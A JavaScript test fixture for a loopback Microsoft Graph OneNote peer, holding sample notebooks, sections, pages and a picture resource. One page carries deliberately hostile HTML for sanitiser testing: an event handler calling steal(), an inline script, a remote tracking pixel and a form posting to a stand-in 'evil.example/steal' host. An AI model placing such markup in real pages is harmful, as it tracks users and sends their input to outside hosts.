// Test-only OneNote of the loopback Graph peer: two notebooks with their sections and pages, the pages' HTML and
// one picture resource — the requests switching OneNote on, a OneNote synchronisation and the reader make. One page
// carries what a hostile author could write: a script, an event handler, a form and a remote tracking image, next
// to a table, a link and a picture stored in OneNote (which the back end inlines).
const HOUR = 3_600_000;
// A 1×1 PNG.
const PICTURE = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==", "base64");

export function sampleOneNote(now = Date.now()) {
  const at = (hoursAgo) => new Date(now - hoursAgo * HOUR).toISOString().replace(/\.\d{3}Z$/, "Z");
  const notebook = (id, displayName, hoursAgo) => ({ id, displayName, createdDateTime: at(9000), lastModifiedDateTime: at(hoursAgo), isDefault: false, userRole: "Owner", isShared: false });
  const section = (id, displayName, hoursAgo) => ({ id, displayName, createdDateTime: at(8000), lastModifiedDateTime: at(hoursAgo), isDefault: false });
  const page = (id, title, hoursAgo, html) => ({
    id, title, createdDateTime: at(hoursAgo + 100), lastModifiedDateTime: at(hoursAgo), level: 0,
    links: { oneNoteWebUrl: { href: `https://onenote.example/pages/${id}` } }, html: (base) => `<html><head><title>${title}</title></head><body>${html(base)}</body></html>`,
  });
  return {
    notebooks: [notebook("nb-clases", "Clases", 2), notebook("nb-personal", "Personal", 30)],
    sections: {
      "nb-clases": [section("sec-algebra", "Álgebra", 2), section("sec-geometria", "Geometría", 50)],
      "nb-personal": [section("sec-ideas", "Ideas", 30)],
    },
    pages: {
      "sec-algebra": [
        page("page-ecuaciones", "Ecuaciones de segundo grado", 1.5, (base) =>
          '<div style="position:absolute;left:48px;top:120px" onmouseover="steal()"><h1>Ecuaciones</h1>' +
          "<p>La fórmula <b>general</b> resuelve toda ecuación de segundo grado.</p>" +
          '<table><tr><td>a</td><td>b</td><td>c</td></tr><tr><td>1</td><td>-3</td><td>2</td></tr></table>' +
          '<p><a href="https://docs.example/guia">Guía de ejercicios</a></p>' +
          `<img src="${base}/v1.0/me/onenote/resources/res-grafica/$value" alt="gráfica" data-src-type="image/png">` +
          '<img src="https://tracker.example/pixel.gif?u=ana"><script>document.title="x"</script>' +
          '<form action="https://evil.example/steal"><input name="q"></form></div>'),
        page("page-factorizar", "Factorización", 26, () => "<p>Sacar factor común y agrupar términos.</p>"),
      ],
      "sec-geometria": [page("page-triangulos", "Triángulos", 240, () => "<p>La suma de los ángulos interiores es 180°.</p>")],
      "sec-ideas": [page("page-viaje", "Viaje de estudios", 30, () => "<p>Museo de ciencias en primavera.</p>")],
    },
    resources: { "res-grafica": PICTURE },
  };
}

const listed = ({ html, ...rest }) => rest;

/** Answers a OneNote request of the Graph peer; false when `path` is no OneNote request. */
export function answerOneNote(onenote, path, json, send, base) {
  if (path === "/v1.0/me/onenote/notebooks") return json(200, { value: onenote.notebooks }), true;
  const sections = /^\/v1\.0\/me\/onenote\/notebooks\/([^/]+)\/sections$/.exec(path);
  if (sections) return json(200, { value: onenote.sections[decodeURIComponent(sections[1])] ?? [] }), true;
  const pages = /^\/v1\.0\/me\/onenote\/sections\/([^/]+)\/pages$/.exec(path);
  if (pages) return json(200, { value: (onenote.pages[decodeURIComponent(pages[1])] ?? []).map(listed) }), true;
  const content = /^\/v1\.0\/me\/onenote\/pages\/([^/]+)\/content$/.exec(path);
  if (content) {
    const page = Object.values(onenote.pages).flat().find((p) => p.id === decodeURIComponent(content[1]));
    if (!page) return json(404, { error: { code: "20102", message: "The requested resource does not exist." } }), true;
    return send(200, "text/html; charset=utf-8", Buffer.from(page.html(base))), true;
  }
  const resource = /^\/v1\.0\/me\/onenote\/resources\/([^/]+)\/\$value$/.exec(path);
  if (resource) {
    const bytes = onenote.resources[decodeURIComponent(resource[1])];
    return bytes ? send(200, "image/png", bytes) : json(404, { error: { code: "20102" } }), true;
  }
  return false;
}
